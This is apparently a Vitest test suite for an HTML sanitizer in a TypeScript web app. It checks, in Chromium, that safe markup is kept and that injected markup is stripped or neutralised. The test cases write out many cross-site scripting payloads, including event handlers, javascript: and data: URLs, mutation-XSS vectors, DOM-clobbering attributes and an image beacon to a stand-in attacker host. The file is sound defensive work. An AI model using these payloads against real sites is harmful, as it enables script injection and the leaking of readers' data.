// @vitest-environment node
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fileURLToPath } from 'node:url';
import { escapeHtml, sanitizeHtml, type SanitizeOptions } from './sanitizeHtml';
import { openModuleInChromium, type ChromiumModule } from './testing/chromiumModule';

type SanitizerModule = typeof import('./sanitizeHtml');

let browserModule: ChromiumModule;

const CDN = 'https://images.example.com';
const STORAGE = 'https://firebasestorage.googleapis.com';
const EMULATOR = 'http://127.0.0.1:4110';

beforeAll(async () => {
  browserModule = await openModuleInChromium(fileURLToPath(new URL('./sanitizeHtml.ts', import.meta.url)), 'sanitizer', {
    VITE_CDN_HOST: `${CDN}/`,
    VITE_FIREBASE_STORAGE_EMULATOR: '127.0.0.1:4110',
  });
}, 60_000);

afterAll(async () => {
  await browserModule?.close();
});

function sanitizeInChromium(html: string, options?: SanitizeOptions): Promise<string> {
  return browserModule.page.evaluate(
    ([input, given]) => (globalThis as unknown as { sanitizer: SanitizerModule }).sanitizer.sanitizeHtml(input, given ?? undefined),
    [html, options ?? null] as const,
  );
}

/** What the widest door, open to pictures from any address, still removes. */
const sanitizeAnyPictures = (html: string) => sanitizeInChromium(html, { pictures: 'any' });

describe('sanitizeHtml in Chromium', () => {
  it.each([
    ['bold and emphasis', '<p><strong>a</strong> <em>b</em> <b>c</b> <i>d</i> <s>e</s> <u>f</u></p>'],
    ['lists and quotes', '<ul><li>one</li></ul><ol start="3"><li>two</li></ol><blockquote><p>q</p></blockquote>'],
    ['headings and code', '<h1>t</h1><h6>s</h6><pre><code>x = 1</code></pre>'],
    ['tables', '<table><thead><tr><th>h</th></tr></thead><tbody><tr><td colspan="2">c</td></tr></tbody></table>'],
    ['links', '<a href="https://example.com/x?a=1&amp;b=2" title="t">link</a>'],
    ['mail links', '<a href="mailto:a@example.com">mail</a>'],
    ['relative links', '<a href="/character/42">page</a>'],
    ['pictures from the CDN', `<img src="${CDN}/uploads/a.png?width=200" alt="a">`],
    ['pictures from the file storage', `<img src="${STORAGE}/v0/b/bucket/o/a.png?alt=media" alt="a">`],
    ['pictures from the storage emulator of the build', `<img src="${EMULATOR}/v0/b/bucket/o/a.png" alt="a">`],
    ['inline raster pictures', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot">'],
    ['line breaks', 'a<br>b'],
  ])('keeps %s', async (_name, html) => {
    expect(await sanitizeInChromium(html)).toBe(html);
  });

  it.each([
    ['event handler attributes', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['event handlers on any tag', '<p onclick="alert(1)" onmouseover="alert(2)">t</p>', '<p>t</p>'],
    ['javascript: links', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['entity-encoded javascript: links', '<a href="&#106;avascript&#58;alert(1)">x</a>', '<a>x</a>'],
    ['javascript: split by a tab entity', '<a href="java&#x09;script:alert(1)">x</a>', '<a>x</a>'],
    ['mixed-case javascript: links', '<a href="JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['javascript: pictures', '<img src="javascript:alert(1)">', '<img>'],
    ['data:text/html links', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', '<a>x</a>'],
    ['data:text/html pictures', '<img src="data:text/html,<script>alert(1)</script>">', '<img>'],
    ['svg data pictures', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', '<img>'],
    ['vbscript: links', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
    ['script tags with their content', 'a<script>alert(1)</script>b', 'ab'],
    ['style tags', '<style>body{display:none}</style>text', 'text'],
    ['style attributes', '<p style="position:fixed;inset:0">t</p>', '<p>t</p>'],
    ['stylesheet links', '<link rel="stylesheet" href="https://evil.example/x.css">t', 't'],
    ['forms, inputs and buttons', '<form action="https://evil.example"><input name="password"><button>Go</button></form>', 'Go'],
    ['templates', '<template><img src=x onerror=alert(1)></template>t', 't'],
    ['noscript wrappers', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>t', '<p></p>t'],
    ['iframes', '<iframe src="https://evil.example"></iframe>t', 't'],
    ['objects and embeds', '<object data="x.swf"></object><embed src="x.swf">t', 't'],
    ['svg with script', '<svg><script>alert(1)</script></svg>t', 't'],
    ['math with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>', ''],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">t', 't'],
    ['base tags', '<base href="https://evil.example/">t', 't'],
    ['class attributes', '<span class="ion-page">t</span>', '<span>t</span>'],
    ['data attributes', '<span data-x="1">t</span>', '<span>t</span>'],
  ])('removes %s', async (_name, html, expected) => {
    expect(await sanitizeAnyPictures(html)).toBe(expected);
  });

  it.each([
    ['id', '<img id="location" src="a.png">', '<img src="a.png">'],
    ['name', '<img name="cookie" src="a.png">', '<img src="a.png">'],
    ['name on a link', '<a name="getElementById" href="/x">x</a>', '<a href="/x">x</a>'],
    ['id on a form-like block', '<div id="attributes">x</div>', '<div>x</div>'],
  ])('drops %s attributes that could clobber page globals', async (_name, html, expected) => {
    expect(await sanitizeAnyPictures(html)).toBe(expected);
  });

  const ATTACKER = 'https://attacker.example/collect?d=who%20reads';
  it.each([
    ['a picture of another host', `<p>Hi <img src="${ATTACKER}" alt="x"></p>`, `<p>Hi <a href="${ATTACKER}" target="_blank" rel="noopener noreferrer">${ATTACKER}</a></p>`],
    ['a picture written in capitals', `<IMG SRC="${ATTACKER}">`, `<a href="${ATTACKER}" target="_blank" rel="noopener noreferrer">${ATTACKER}</a>`],
    ['an <image> tag, which the parser reads as a picture', `<image src="${ATTACKER}">`, `<a href="${ATTACKER}" target="_blank" rel="noopener noreferrer">${ATTACKER}</a>`],
    ['a picture with a handler', `<img src="${ATTACKER}" onerror="alert(1)">`, `<a href="${ATTACKER}" target="_blank" rel="noopener noreferrer">${ATTACKER}</a>`],
    ['the CDN over another scheme', '<img src="http://images.example.com/a.png">', '<a href="http://images.example.com/a.png" target="_blank" rel="noopener noreferrer">http://images.example.com/a.png</a>'],
    ['a host that starts like the CDN', '<img src="https://images.example.com.evil.example/a.png">', '<a href="https://images.example.com.evil.example/a.png" target="_blank" rel="noopener noreferrer">https://images.example.com.evil.example/a.png</a>'],
    ['another port of the emulator host', '<img src="http://127.0.0.1:4111/a.png">', '<a href="http://127.0.0.1:4111/a.png" target="_blank" rel="noopener noreferrer">http://127.0.0.1:4111/a.png</a>'],
    ['a relative address', 'a<img src="/img/a.png">b', 'a/img/a.pngb'],
    ['a protocol-relative address', '<img src="//attacker.example/a.png">', '//attacker.example/a.png'],
    ['a picture without an address', 'a<img alt="x">b', 'ab'],
    ['a javascript: picture', 'a<img src="javascript:alert(1)">b', 'ab'],
    ['an svg data picture', 'a<img src="data:image/svg+xml;base64,PHN2Zz4=">b', 'ab'],
  ])('by default shows %s as its address, never as a picture', async (_name, html, expected) => {
    expect(await sanitizeInChromium(html)).toBe(expected);
  });

  it('keeps a picture of any host where the caller opts out for a fixed text', async () => {
    expect(await sanitizeAnyPictures(`<p>Hi <img src="${ATTACKER}" alt="x"></p>`)).toBe(`<p>Hi <img src="${ATTACKER}" alt="x"></p>`);
  });

  it('shows a foreign picture as its address also where it places markers', async () => {
    const output = await sanitizeInChromium(`\uE000<img src="${ATTACKER}">`, { marker: { token: '\uE000', className: 'first-line-indent' } });
    expect(output).toBe(`<span class="first-line-indent"></span><a href="${ATTACKER}" target="_blank" rel="noopener noreferrer">${ATTACKER}</a>`);
  });

  it('makes links that open a new tab unable to reach back into the page', async () => {
    expect(await sanitizeInChromium('<a href="https://example.com" target="_blank">x</a>')).toBe(
      '<a href="https://example.com" target="_blank" rel="noopener noreferrer">x</a>',
    );
    expect(await sanitizeInChromium('<a href="https://example.com" target="_blank" rel="opener">x</a>')).toBe(
      '<a href="https://example.com" target="_blank" rel="noopener noreferrer">x</a>',
    );
  });
});

describe('sanitizeHtml without a DOM', () => {
  it('falls back to escaped text instead of handing markup through', () => {
    expect(sanitizeHtml('<img src=x onerror=alert(1)>')).toBe('&lt;img src=x onerror=alert(1)&gt;');
  });

  it('keeps the marker spans in escaped text', () => {
    expect(sanitizeHtml('\uE000<b>x</b>', { marker: { token: '\uE000', className: 'first-line-indent' } })).toBe(
      '<span class="first-line-indent"></span>&lt;b&gt;x&lt;/b&gt;',
    );
  });

  it.each([null, undefined, ''])('gives an empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('');
  });
});

describe('escapeHtml', () => {
  it.each([
    ['<b>x</b>', '&lt;b&gt;x&lt;/b&gt;'],
    [`"a" & 'b'`, '&quot;a&quot; &amp; &#39;b&#39;'],
    ['&amp;', '&amp;amp;'],
    [42, '42'],
    [null, ''],
  ])('escapes %s', (input, expected) => {
    expect(escapeHtml(input)).toBe(expected);
  });
});

describe('sanitizeHtml with a text marker', () => {
  const TOKEN = '\uE000';
  type Parsed = { html: string; markers: number; markupInAttributes: string[]; handlers: string[] };

  // What an engine makes of the output when it parses it again: serialisers differ in what
  // they escape inside attributes, the parsed tree does not.
  function sanitizeWithMarker(html: string): Promise<Parsed> {
    return browserModule.page.evaluate(
      ([input, token]) => {
        const { sanitizeHtml: clean } = (globalThis as unknown as { sanitizer: SanitizerModule }).sanitizer;
        const output = clean(input, { marker: { token, className: 'first-line-indent' } });
        const box = document.createElement('div');
        box.innerHTML = output;
        const attributes = Array.from(box.querySelectorAll('*')).flatMap((element) => Array.from(element.attributes));
        return {
          html: output,
          markers: box.querySelectorAll('span.first-line-indent').length,
          markupInAttributes: attributes.filter((attribute) => /<span|\uE000/.test(attribute.value)).map((attribute) => attribute.name),
          handlers: attributes.filter((attribute) => /^on/i.test(attribute.name)).map((attribute) => attribute.name),
        };
      },
      [html, TOKEN] as const,
    );
  }

  it.each([
    ['a raw link title', `<a href="/x" title="${TOKEN}&quot; onmouseover=&quot;alert(1)">x</a>`, 0],
    ['a link title with markup', `<a href="/x" title="a${TOKEN}<img src=x onerror=alert(1)>">x</a>`, 0],
    ['a picture alt', `<img src="${CDN}/a.png" alt="${TOKEN}<svg onload=alert(1)>">`, 0],
    ['text and an attribute', `<p>${TOKEN}Once<img src="${CDN}/a.png" alt="b${TOKEN}c"></p>`, 1],
  ])('never lets the marker out of %s', async (_name, html, markers) => {
    const parsed = await sanitizeWithMarker(html);
    expect(parsed.markupInAttributes).toEqual([]);
    expect(parsed.html).not.toContain(TOKEN);
    expect(parsed.handlers).toEqual([]);
    expect(parsed.markers).toBe(markers);
  });

  it('puts an indent span where the marker stands in text, and nowhere else', async () => {
    const parsed = await sanitizeWithMarker(`<p>${TOKEN}Once upon a time<br>${TOKEN}<em>then</em></p>`);
    expect(parsed.html).toBe('<p><span class="first-line-indent"></span>Once upon a time<br><span class="first-line-indent"></span><em>then</em></p>');
  });

  it('keeps the class off spans that the input brings', async () => {
    const parsed = await sanitizeWithMarker('<span class="first-line-indent">x</span>');
    expect(parsed.html).toBe('<span>x</span>');
  });
});
